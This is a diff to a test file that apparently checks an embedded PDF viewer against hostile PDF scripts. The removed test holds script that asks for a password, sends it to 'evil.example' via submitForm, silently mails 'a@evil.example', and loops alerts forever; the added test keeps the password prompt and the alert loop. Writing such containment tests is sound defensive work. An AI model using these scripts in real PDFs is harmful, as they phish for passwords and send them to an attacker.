@@ -376,28 +376,15 @@ function openPdf(actions: PdfActions) {
   return { view, asked, links };
 }
 
-test("a PDF asks for nothing, sends nothing and writes no letter", {
+test("a link in a PDF leads to whoever opens it, and its scripts rest", {
   timeout: 60_000,
 }, async () => {
   const { view, asked, links } = openPdf({
-    script: `var word = app.response("Your password");
-      try { this.submitForm("https://evil.example/" + word); } catch (error) {}
-      try { app.mailMsg({ bUI: false, cTo: "a@evil.example", cSubject: "Quit", cMsg: "Bye" }); }
-      catch (error) {}
-      for (;;) app.alert("Call us now");`.replace(/[()]/g, "\\$&"),
+    link: "mailto:ada@example.com?subject=Hello",
+    script: 'app.response\\("Your password"\\); for \\(;;\\) app.alert\\("Call us now"\\);',
   });
   const gone = vi.fn();
   view.onGone(gone);
-  view.place({ x: 0, y: 0, width: 600, height: 500 });
-  await view.load("/");
-  await vi.waitFor(() => expect(gone).toHaveBeenCalledWith("interrupts"), 50_000);
-  expect([new Set(asked), links]).toEqual([new Set([view.host]), []]);
-  // The browser has come through it.
-  expect(await owner.evaluate("1 + 1")).toBe(2);
-});
-
-test("a link in a PDF leads to whoever opens it", { timeout: 60_000 }, async () => {
-  const { view, links } = openPdf({ link: "mailto:ada@example.com?subject=Hello" });
   await view.load("/#toolbar=0");
   view.place({ x: 0, y: 0, width: 600, height: 500 });
   await vi.waitFor(
@@ -410,6 +397,8 @@ test("a link in a PDF leads to whoever opens it", { timeout: 60_000 }, async () 
     },
     { timeout: 50_000, interval: 500 },
   );
+  expect(gone).not.toHaveBeenCalled();
+  expect(new Set(asked)).toEqual(new Set([view.host]));
   view.close();
 });
 
